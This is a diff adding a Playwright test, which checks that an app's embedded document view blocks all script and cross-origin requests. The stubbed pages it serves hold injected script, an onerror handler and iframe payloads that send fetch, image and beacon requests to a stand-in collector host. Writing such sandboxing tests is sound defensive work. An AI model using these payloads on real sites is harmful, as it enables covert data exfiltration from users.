@@ -259,6 +259,59 @@ describe('personal centre', () => {
     }
   });
 
+  it('no page in the view runs script, at any depth, and none reaches another origin', async () => {
+    const app = await openMyPage();
+    const { page } = app;
+    try {
+      const EVIL = 'https://collector.example/';
+      const reached: string[] = [];
+      await app.context.route(`${EVIL}**`, (r) => {
+        reached.push(r.request().url());
+        return r.fulfill({ body: 'ok' });
+      });
+      const nested: string[] = [];
+      const tries = (from: string) =>
+        `<script>fetch('${EVIL}${from}-fetch');new Image().src='${EVIL}${from}-img';` +
+        `navigator.sendBeacon('${EVIL}${from}-beacon');document.title='ran';</script>`;
+      await app.context.route(`${ORIGIN}/motion/about-us-cn.html`, (r) =>
+        r.fulfill({
+          contentType: 'text/html; charset=utf-8',
+          body:
+            `<!DOCTYPE html><html><head><title>关于我们</title>${tries('top')}</head><body>` +
+            `<h1>关于我们</h1><a href="privacy-cn.html">隐私协议</a>` +
+            `<img src="x" onerror="fetch('${EVIL}onerror')" alt="">` +
+            `<script src="/motion/page.js"></script>` +
+            `<iframe src="${ORIGIN}/motion/nested.html"></iframe>` +
+            `<iframe srcdoc="<p>inner</p>${tries('srcdoc').replace(/"/g, '&quot;')}"></iframe>` +
+            `<object data="${ORIGIN}/motion/nested.html"></object></body></html>`,
+        }),
+      );
+      await app.context.route(`${ORIGIN}/motion/page.js`, (r) =>
+        r.fulfill({ contentType: 'text/javascript', body: `fetch('${EVIL}page-js')` }),
+      );
+      await app.context.route(`${ORIGIN}/motion/nested.html`, (r) => {
+        nested.push(r.request().url());
+        return r.fulfill({
+          contentType: 'text/html; charset=utf-8',
+          body: `<!DOCTYPE html><html><head><title>n</title>${tries('nested')}</head><body>n</body></html>`,
+        });
+      });
+      await page.getByRole('button', { name: '关于我们' }).tap();
+      await expect.poll(() => viewDocument(page).textContent()).toBe('关于我们');
+      await page.waitForTimeout(1000);
+      expect(reached).toEqual([]);
+      expect(nested).toEqual([]);
+      const titles = await Promise.all(page.frames().map((f) => f.title().catch(() => '')));
+      expect(titles).not.toContain('ran');
+      // The view's own script still works: a link is put to the policy and followed.
+      await page.frameLocator('iframe').getByText('隐私协议').tap();
+      await expect.poll(() => viewDocument(page).textContent()).toBe('隐私协议');
+      expect(reached).toEqual([]);
+    } finally {
+      await app.close();
+    }
+  });
+
   it('a link to another site says it opens in the browser, and opens it there on request', async () => {
     const app = await openMyPage();
     const { page } = app;
